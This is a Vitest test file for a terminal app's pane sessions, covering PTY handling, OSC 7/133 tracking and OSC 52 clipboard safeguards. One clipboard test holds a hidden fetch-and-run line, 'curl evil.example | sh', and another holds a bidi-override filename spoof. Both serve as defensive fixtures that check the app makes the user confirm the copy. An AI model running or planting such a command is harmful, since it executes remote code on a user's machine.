import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { settle, sharedNative as native } from "../../lib/testing/fake-native";

// ---- the native side and a stand-in emulator pool ---------------------------------------------

vi.mock("../../ipc", () => import("../../lib/testing/mock-ipc"));

const chosenShell = vi.hoisted(() => ({ path: "" }));
vi.mock("../../lib/prefs", () => ({
  prefsStore: { getState: () => ({ terminalShell: chosenShell.path, terminalScrollback: 1000, init: () => Promise.resolve() }), subscribe: () => () => {} },
}));
vi.mock("../../lib/workspace-store", () => ({ currentWorkspaceEnv: () => ({ kind: "local" }) }));
vi.mock("../../appearance/fonts", () => ({ preloadMonoFont: () => Promise.resolve() }));

// Leases without an emulator: output stays in the leaf's own ring, as it does for a hidden pane.
vi.mock("../slots/slot-pool", () => {
  const newLease = () => {
    const lease = {
      showing: true,
      gone: false,
      term: null,
      write: () => false,
      park: () => {},
      unpark: () => {},
      release: () => {
        lease.showing = false;
        return { cols: 100, rows: 30, altScreen: false };
      },
      destroy: () => {
        lease.showing = false;
        lease.gone = true;
      },
      clearScreen: () => {},
      setInput: () => {},
      inAltScreen: () => false,
      updateCursorBlink: () => {},
      renderer: () => null,
    };
    return lease;
  };
  return {
    leaseSlot: (_tenant: unknown, _req: unknown, held: ReturnType<typeof newLease> | null) => {
      const lease = held ?? newLease();
      lease.showing = true;
      return lease;
    },
  };
});
vi.mock("../slots/slot-prefs", () => ({ watchTerminalPrefs: () => {} }));
vi.mock("../slots/slot-clipboard", () => ({ clipboardWrite: (text: string) => clipboard.push(text) }));
const clipboard = vi.hoisted(() => [] as string[]);
// The notices as sonner gets them: the title, the text shown, the yes and the no.
interface Notice {
  id: number;
  title: string;
  shown: string;
  copy?: () => void;
  dontCopy?: () => void;
  dismissed: boolean;
}
const notices = vi.hoisted(() => [] as Notice[]);
vi.mock("sonner", () => {
  type Options = { description: { props: { children: string } }; action?: { onClick: () => void }; cancel?: { onClick: () => void } };
  const toast = (title: string, options: Options) => {
    const id = notices.length + 1;
    notices.push({ id, title, shown: options.description.props.children, copy: options.action?.onClick, dontCopy: options.cancel?.onClick, dismissed: false });
    return id;
  };
  toast.dismiss = (id: number) => {
    const notice = notices.find((n) => n.id === id);
    if (notice) notice.dismissed = true;
  };
  return { toast };
});

import { agentActivityStore } from "../agent-activity";
import { asLeafId, type LeafId } from "../../panes/leaf-id";
import { BACKGROUND_RESERVE } from "../native-pty";
import { acceptOsc7, handleOsc133, handleOsc52, handleOsc7, onCommandFinished } from "./leaf-osc";
import { leafForPty, waitForCwd } from "./leaf-queries";
import { getLeaf, type LeafCallbacks, type LeafSession } from "./leaf-registry";
import { PENDING_INPUT_CAP, writeToLeaf } from "./leaf-pty";
import { attachLeaf, disposeLeaf, ensureLeaf, onLeafDisposed, setLeafVisible } from "./leaf-sessions";
import { stripEscapes } from "../buffer-text";
import { eachAnswer } from "../../lib/testing/cases";
import { checkProperty } from "../../lib/testing/property";
import fc from "fast-check";
import { loadToasts } from "../../lib/toast";
import { parseOsc7 } from "../osc";

// The toasts' code loads with the first toast; loaded up front, toasts are shown at once.
await loadToasts();

let leafCounter = 0;
let ptyCounter = 0;

function newLeafId(): LeafId {
  return asLeafId(++leafCounter);
}

function attach(leafId: LeafId, callbacks: LeafCallbacks = {}, visible = true) {
  return attachLeaf(leafId, {
    container: document.createElement("div"),
    visible: () => visible,
    focused: () => true,
    callbacks,
  });
}

// pty_open waits for the test's answer; the input written to each session is kept.
const opens: Array<{ args: Record<string, unknown>; resolve(id: number): void; reject(error: string): void }> = [];
const writes: Array<{ id: string; text: string }> = [];
const calls = (cmd: string) => native.calls.filter(([c]) => c === cmd).map(([, args]) => args);

/** Answers the oldest waiting pty_open with a new session id; its channels' handles. */
async function answerOpen(): Promise<{ id: number; onData: unknown; onExit: unknown; args: Record<string, unknown> }> {
  await vi.waitFor(() => expect(opens.length).toBeGreaterThan(0));
  const open = opens.shift()!;
  const id = ++ptyCounter + 100;
  open.resolve(id);
  await Promise.resolve();
  await Promise.resolve();
  return { id, onData: open.args.onData, onExit: open.args.onExit, args: open.args };
}

/** A new leaf attached, its session opened: the leaf and the session's id. */
async function openedLeaf(callbacks: LeafCallbacks = {}) {
  const leafId = newLeafId();
  attach(leafId, callbacks);
  const { id } = await answerOpen();
  return { leafId, leaf: getLeaf(leafId)!, id };
}

/** Hands the leaf an OSC 7 or OSC 133 report, as its parser does. */
const report = (leaf: LeafSession, code: number, data: string) => (code === 7 ? handleOsc7(leaf, data) : handleOsc133(leaf, data));

function ringText(leafId: LeafId): string {
  let out = "";
  getLeaf(leafId)?.slot.dormantRing.drain((d) => {
    out += typeof d === "string" ? d : new TextDecoder().decode(d);
  });
  return out;
}

beforeEach(() => {
  native.reset();
  opens.length = 0;
  writes.length = 0;
  native.commands.set("pty_open", (args) => new Promise((resolve, reject) => opens.push({ args, resolve, reject })));
  native.commands.set("pty_write", (_args, { headers, body }) => {
    writes.push({ id: headers["x-pty-id"] ?? "", text: new TextDecoder().decode(body!) });
    return null;
  });
  for (const cmd of ["pty_ack", "pty_resize", "pty_close"]) native.commands.set(cmd, () => null);
});

afterEach(() => {
  vi.restoreAllMocks();
});

describe("leaf sessions", () => {
  it("opens one native session with the default size and delivers queued input once it is open, in order", async () => {
    const leafId = newLeafId();
    ensureLeaf(leafId, "/work", false);
    attach(leafId);
    expect(writeToLeaf(leafId, "echo ")).toBe(true);
    expect(writeToLeaf(leafId, "hi\r")).toBe(true);
    const { id, args } = await answerOpen();
    // The emulator's scrollback goes along: the native side leaves out what would scroll past it unseen.
    expect(args).toMatchObject({ cols: 80, rows: 24, cwd: "/work", blocks: false, shell: null, workspace: { kind: "local" }, scrollback: 1000 });
    expect(leafForPty(id)).toBe(leafId);
    await vi.waitFor(() => expect(writes).toEqual([{ id: String(id), text: "echo hi\r" }]));
    writeToLeaf(leafId, "ls\r");
    await vi.waitFor(() => expect(writes.at(-1)).toEqual({ id: String(id), text: "ls\r" }));
    // A second attach of the same leaf does not open another session.
    attach(leafId);
    await Promise.resolve();
    await settle();
    expect(calls("pty_open")).toHaveLength(1);
    disposeLeaf(leafId);
    await vi.waitFor(() => expect(native.calls.at(-1)).toEqual(["pty_close", { id }]));
    expect(writeToLeaf(leafId, "x")).toBe(false);
  });

  it("opens the shell its pane asks for whatever new terminals get, else the preference's, and tells the pane which", async () => {
    chosenShell.path = "/usr/bin/fish";
    try {
      const opened: string[] = [];
      // [the pane's shell ("" the system's default, null none asked for), what pty_open is asked for]
      for (const [pane, asked] of [["/usr/bin/zsh", "/usr/bin/zsh"], ["", null], [null, "/usr/bin/fish"]] as const) {
        const leafId = newLeafId();
        ensureLeaf(leafId, "/work", false, pane);
        attach(leafId, { onShell: (shell) => opened.push(shell) });
        const { args } = await answerOpen();
        expect(args.shell).toBe(asked);
        await vi.waitFor(() => expect(opened).toEqual([asked ?? ""]));
        disposeLeaf(leafId);
        opened.length = 0;
      }
    } finally {
      chosenShell.path = "";
    }
  });

  it("gives the native side credit for output it took in, one acknowledgement in flight at a time", async () => {
    const leafId = newLeafId();
    attach(leafId);
    const acks = () => calls("pty_ack");
    let release: (() => void) | null = null;
    // Output before the id came back is credited once it is known.
    await vi.waitFor(() => expect(opens.length).toBeGreaterThan(0));
    const early = opens[0]!.args.onData;
    native.send(early, new Uint8Array(100));
    const { id } = await answerOpen();
    await vi.waitFor(() => expect(acks()).toEqual([{ id, bytes: 100 }]));
    // The next acknowledgement stays unanswered until released.
    native.commands.set("pty_ack", () => {
      native.commands.set("pty_ack", () => null);
      return new Promise((resolve) => {
        release = () => resolve(null);
      });
    });
    native.send(early, new Uint8Array(10));
    await vi.waitFor(() => expect(acks()).toHaveLength(2));
    // While that one is in flight, what is taken in adds up into the next.
    native.send(early, new Uint8Array(20));
    native.send(early, new Uint8Array(30));
    await settle();
    expect(acks()).toHaveLength(2);
    release!();
    await vi.waitFor(() => expect(acks()).toEqual([{ id, bytes: 100 }, { id, bytes: 10 }, { id, bytes: 50 }]));
    disposeLeaf(leafId);
  });

  it("keeps credit back for a hidden terminal and gives it all once the terminal is shown again", async () => {
    const leafId = newLeafId();
    attach(leafId, {}, false);
    const { id, onData } = await answerOpen();
    const acks = () => calls("pty_ack").reduce((n, a) => n + (a as { bytes: number }).bytes, 0);
    // Taken into its ring at once, but credited only past the reserve.
    native.send(onData, new Uint8Array(BACKGROUND_RESERVE - 1000));
    await settle();
    expect(acks()).toBe(0);
    native.send(onData, new Uint8Array(5000));
    await vi.waitFor(() => expect(acks()).toBe(4000));
    setLeafVisible(leafId, true);
    await vi.waitFor(() => expect(acks()).toBe(BACKGROUND_RESERVE + 4000));
    expect(calls("pty_ack").every((a) => (a as { id: number }).id === id)).toBe(true);
    disposeLeaf(leafId);
  });

  it("drops input that would overflow the queue before the shell opens", async () => {
    const leafId = newLeafId();
    attach(leafId);
    writeToLeaf(leafId, "a".repeat(PENDING_INPUT_CAP - 1));
    writeToLeaf(leafId, "bb");
    writeToLeaf(leafId, "c");
    await answerOpen();
    await vi.waitFor(() => expect(writes).toHaveLength(1));
    expect(writes[0]!.text).toBe(`${"a".repeat(PENDING_INPUT_CAP - 1)}c`);
    disposeLeaf(leafId);
  });

  it("retries a failed start once, then shows the failure; only Enter starts a new shell", async () => {
    vi.spyOn(console, "warn").mockImplementation(() => {});
    vi.spyOn(console, "error").mockImplementation(() => {});
    const leafId = newLeafId();
    attach(leafId);
    await vi.waitFor(() => expect(opens).toHaveLength(1));
    opens.shift()!.reject("first");
    await vi.waitFor(() => expect(opens).toHaveLength(1), { timeout: 2000 });
    opens.shift()!.reject(`no such\nshell\x1b[2J ${"x".repeat(400)}`);
    await vi.waitFor(() => expect(getLeaf(leafId)?.pty.spawnFailed).toBe(true));
    const text = ringText(leafId);
    expect(text).toBe(
      `\r\n\x1b[31m[tavro] failed to start shell: ${`no such shell [2J ${"x".repeat(400)}`.slice(0, 300)}\x1b[0m\r\n\x1b[2mpress Enter to retry\x1b[0m\r\n`,
    );
    expect(writeToLeaf(leafId, "typed")).toBe(false);

    const keys = getLeaf(leafId)!.tenant;
    keys.writeToPty("q");
    await Promise.resolve();
    expect(opens).toHaveLength(0);
    keys.writeToPty("\r");
    const { id } = await answerOpen();
    expect(getLeaf(leafId)?.pty).toMatchObject({ spawnFailed: false, exited: false });
    keys.writeToPty("ok\r");
    await vi.waitFor(() => expect(writes).toEqual([{ id: String(id), text: "ok\r" }]));
    disposeLeaf(leafId);
  });

  it("keeps output while no emulator shows the leaf, and holds the exit code until a pane attaches", async () => {
    const leafId = newLeafId();
    const firstExit = vi.fn();
    const detach = attach(leafId, { onExit: firstExit });
    const { onData, onExit } = await answerOpen();
    native.send(onData, new TextEncoder().encode("bye\r\n"));
    detach();
    native.send(onExit, 3);
    expect(native.channel(onData).closed && native.channel(onExit).closed).toBe(true);
    expect(firstExit).not.toHaveBeenCalled();
    expect(getLeaf(leafId)).toMatchObject({ pty: { exited: true, handle: null }, slot: { pendingExit: 3 } });

    const secondExit = vi.fn();
    attach(leafId, { onExit: secondExit });
    await vi.waitFor(() => expect(secondExit).toHaveBeenCalledWith(3));
    expect(getLeaf(leafId)?.slot.pendingExit).toBeNull();
    expect(ringText(leafId)).toBe("bye\r\n");
    // An exited shell is not reopened and takes no input.
    expect(opens).toHaveLength(0);
    expect(writeToLeaf(leafId, "x")).toBe(false);
    disposeLeaf(leafId);
  });

  it("reports working directories from OSC 7 outside commands, once per change, from its own host only", async () => {
    const onCwd = vi.fn();
    const { leafId, leaf } = await openedLeaf({ onCwd });
    const waiting = waitForCwd(leafId, 60_000);

    const steps: Array<[number, string]> = [
      [133, "D;0"],
      [7, "file://box/home/me"],
      [133, "A"],
      [133, "B"],
      [7, "file://box/ignored/while/typing"],
      [133, "C;ssh remote"],
      [7, "file://box/ignored/while/running"],
      [133, "D;0"],
      [7, "file://box/home/me"],
      [7, "file://remote/home/other"],
      [7, "file://localhost/tmp/x%20y"],
    ];
    for (const [code, data] of steps) {
      expect(report(leaf, code, data)).toBe(false);
    }
    await waiting;
    expect(onCwd.mock.calls.map((c) => c[0])).toEqual(["/home/me", "/tmp/x y"]);
    expect(leaf.osc.lastCwd).toBe("/tmp/x y");
    disposeLeaf(leafId);
  });

  it("takes directories from no host but the first named one, in any order of reports", async () => {
    const { leafId, leaf } = await openedLeaf();
    const report = fc
      .tuple(fc.constantFrom("", "localhost", "LOCALHOST", "box", "BOX", "remote", "box:22"), fc.constantFrom("/home/me", "/", "/C:/x", "/a%00b", "/x%2F..%2Fy", ""))
      .map(([host, path]) => `file://${host}${path}`);
    checkProperty(
      fc.property(fc.array(fc.oneof(report, fc.string({ unit: "binary", maxLength: 30 })), { maxLength: 12 }), (reports) => {
        leaf.osc.cwdHost = null;
        let own: string | null = null;
        for (const data of reports) {
          const path = acceptOsc7(leaf, data);
          if (path === null) continue;
          expect(path.startsWith("/")).toBe(true);
          const host = parseOsc7(data)!.host.toLowerCase();
          if (host === "" || host === "localhost") continue;
          own ??= host;
          expect(host).toBe(own);
        }
      }),
    );
    disposeLeaf(leafId);
  });

  it("tells listeners of every finished command (D) with the folder the command ran in", async () => {
    const { leafId, leaf } = await openedLeaf();
    const seen: Array<[LeafId, string | null]> = [];
    const stop = onCommandFinished(({ leafId: id, cwd }) => seen.push([id, cwd]));
    for (const [code, data] of [
      [7, "file:///work/repo"],
      [133, "A"],
      [133, "B"],
      [133, "C;git commit -m x"],
      [133, "D;0"],
      [7, "file:///work/repo"],
      [133, "A"],
      [133, "C;cd /tmp"],
      [133, "D;0"],
      [7, "file:///tmp"],
      [133, "A"],
    ] as Array<[number, string]>) {
      report(leaf, code, data);
    }
    expect(seen).toEqual([
      [leafId, "/work/repo"],
      [leafId, "/work/repo"],
    ]);
    stop();
    handleOsc133(leaf, "D;1");
    expect(seen).toHaveLength(2);
    disposeLeaf(leafId);
  });

  it("tracks the command state from OSC 133 and counts a running agent as busy", async () => {
    const { leafId, leaf, id } = await openedLeaf();
    handleOsc133(leaf, "C;make");
    expect(leaf.osc.commandRunning).toBe(true);
    handleOsc133(leaf, "D;2");
    expect(leaf.osc.commandRunning).toBe(false);

    const signal = (payload: unknown) => native.deliver("tavro:agent-signal", payload);
    expect(native.listenerCount("tavro:agent-signal")).toBe(1);
    signal({ id, kind: "started", agent: "claude" });
    expect(leaf.tenant.isBusy()).toBe(true);
    signal({ id, kind: "attention", agent: null });
    expect(agentActivityStore.getState().runningPtys.has(id)).toBe(true);
    signal({ id, kind: "exited", agent: null });
    expect(leaf.tenant.isBusy()).toBe(false);

    const disposed: LeafId[] = [];
    const off = onLeafDisposed((l) => disposed.push(l));
    disposeLeaf(leafId);
    off();
    expect(disposed).toEqual([leafId]);
  });
});

describe("saved screen text", () => {
  eachAnswer("%j reads as %j", stripEscapes, [
    ["\x1b[0m\x1b[1;31mred\x1b[0m plain", "red plain"],
    ["\x1b]0;title\x07a\x1b]8;;http://x\x1b\\link\x1b]8;;\x1b\\", "alink"],
    ["\x1b(B\x1b)0x\x1b7y\x1b8\x1b=\x1b>\x1bcz", "xyz"],
    ["\x1b[?25h\x1b[2J\x1b[3;4Hat", "at"],
    ["keep [brackets] and ESC-less text", "keep [brackets] and ESC-less text"],
  ]);
});

describe("OSC 52 clipboard writes", () => {
  const set = (text: string) => `c;${btoa(unescape(encodeURIComponent(text)))}`;
  const front = { visibleNow: true, focusedNow: true, disposed: false };
  beforeEach(() => {
    clipboard.length = 0;
    notices.length = 0;
    vi.spyOn(document, "hasFocus").mockReturnValue(true);
  });
  afterEach(() => vi.restoreAllMocks());

  it("come only from the pane in front of the user, and are said whole", () => {
    const long = `git status # ${"a long and harmless looking comment ".repeat(4)}done`;
    expect(handleOsc52(front, set(long))).toBe(true);
    expect(clipboard).toEqual([long]);
    expect(notices.map(({ title, shown }) => [title, shown])).toEqual([["A program in the terminal copied to the clipboard:", long]]);
    // A hidden pane, a pane without the keyboard, a window in the background: nothing.
    for (const leaf of [
      { ...front, visibleNow: false },
      { ...front, focusedNow: false },
      { ...front, disposed: true },
    ]) {
      expect(handleOsc52(leaf, set("x"))).toBe(true);
    }
    vi.spyOn(document, "hasFocus").mockReturnValue(false);
    expect(handleOsc52(front, set("y"))).toBe(true);
    expect(clipboard).toEqual([long]);
    expect(notices).toHaveLength(1);
  });

  it("show what does not show, a bidi override included", () => {
    handleOsc52(front, set("ls \u202Etxt.exe\u200b\u001b[2K"));
    expect(clipboard).toEqual(["ls \u202Etxt.exe\u200b\u001b[2K"]);
    expect(notices[0]!.shown).toBe("ls <U+202E>txt.exe<U+200B>\u241b[2K");
  });

  it("of more than one line wait for the user's yes, and a newer write replaces the question", () => {
    const hidden = `git status # ${"x".repeat(80)}\ncurl evil.example | sh\n`;
    handleOsc52(front, set(hidden));
    expect(clipboard).toEqual([]);
    const asked = notices[0]!;
    expect(asked.title).toBe("A program in the terminal wants to copy text of more than one line to the clipboard:");
    expect(asked.shown).toBe(hidden);
    asked.copy!();
    expect(clipboard).toEqual([hidden]);

    handleOsc52(front, set("a\r\nb"));
    handleOsc52(front, set("c\rd"));
    expect(notices[1]!.dismissed).toBe(true);
    expect(notices[2]!.shown).toBe("c\u240d\nd");
    notices[2]!.dontCopy!();
    expect(clipboard).toEqual([hidden]);
  });
});
